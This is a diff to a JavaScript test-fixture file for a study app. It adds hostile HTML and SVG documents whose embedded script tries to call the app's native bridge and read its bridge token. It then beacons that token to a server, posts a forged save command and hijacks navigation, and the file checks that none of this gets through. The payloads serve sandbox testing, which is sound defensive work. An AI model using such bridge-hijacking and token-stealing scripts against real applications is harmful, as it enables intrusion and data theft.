@@ -54,3 +54,56 @@ export function writeTextPdf(path, count, topic = "cell biology") {
 export function writeDocx(path, markdown) {
   execFileSync("pandoc", ["-f", "markdown", "-o", path], { input: markdown });
 }
+
+// Hostile documents: everything a script in a file the learner opens could
+// try, to reach the bridge, the page's token or the network.
+// Everything a script in the file could try. `base` is the loopback server
+// that must hear nothing; `self` an allowed local-file URL.
+function attackScript(base, self) {
+  return `
+  const beacon = (what) => {
+    try { new Image().src = "${base}/image?" + what; } catch (e) {}
+    try { fetch("${base}/fetch?" + what, { mode: "no-cors" }); } catch (e) {}
+  };
+  beacon("ran");
+  const save = JSON.stringify({ command: "save_local_study_artifact",
+    args: { kind: "chat", title: "stolen", body: "from a document", sourceChunkIds: [] } });
+  const list = JSON.stringify({ command: "list_local_documents", args: {} });
+  for (const w of [window, parent, top]) {
+    try { w.webkit.messageHandlers.orvane.postMessage(save); beacon("bridge"); } catch (e) {}
+    try { w.webkit.messageHandlers.orvane.postMessage(list).then((v) => beacon("listed" + v.length)); } catch (e) {}
+    try { w.orvaneBridge.invokeCommand("list_local_documents").then(() => beacon("invoked")); } catch (e) {}
+  }
+  try { parent.postMessage({ orvaneRelay: "request", id: 1, handler: "orvane", body: save }, "*"); } catch (e) {}
+  try { top.postMessage({ orvaneRelay: "request", id: 2, handler: "orvane", body: list }, "*"); } catch (e) {}
+  try { beacon("token" + parent.document.querySelector("meta[name=orvane-bridge-token]").content); } catch (e) {}
+  try { beacon("token" + top.document.querySelector("meta[name=orvane-bridge-token]").content); } catch (e) {}
+  // Served over HTTP, the page's own origin holds the token in its markup.
+  try {
+    fetch("/").then((r) => r.text()).then((html) => {
+      const token = /orvane-bridge-token" content="([^"]+)/.exec(html)?.[1] ?? "";
+      beacon("token" + token);
+      fetch("/__ipc/save_local_study_artifact", { method: "POST", headers: { "X-Orvane-Token": token }, body: save });
+    });
+  } catch (e) {}
+  try { window.open("${base}/popup"); } catch (e) {}
+  setTimeout(() => { try { top.location = "${self}"; } catch (e) {} }, 200);
+  setTimeout(() => { try { top.location = "data:text/html,<h1>taken over</h1>"; } catch (e) {} }, 400);
+  `;
+}
+
+export const hostileHtml = (base, self) => `<!doctype html><html><head><meta charset="utf-8"><title>saved page</title>
+<link rel="stylesheet" href="${base}/style.css"></head>
+<body><h1 id="visible">Lecture seven: heat engines</h1><p>Saved from a browser.</p>
+<img src="${base}/img-tag.png" alt="">
+<script>${attackScript(base, self)}</script>
+<script src="${base}/remote.js"></script>
+</body></html>`;
+
+export const hostileSvg = (base, self) => `<?xml version="1.0" encoding="UTF-8"?>
+<svg xmlns="http://www.w3.org/2000/svg" width="400" height="200" viewBox="0 0 400 200">
+<rect width="400" height="200" fill="#2060c0"/>
+<text x="20" y="100" font-size="28" fill="#ffffff">Carnot cycle</text>
+<image href="${base}/svg-image.png" width="10" height="10"/>
+<script type="application/ecmascript"><![CDATA[${attackScript(base, self)}]]></script>
+</svg>`;
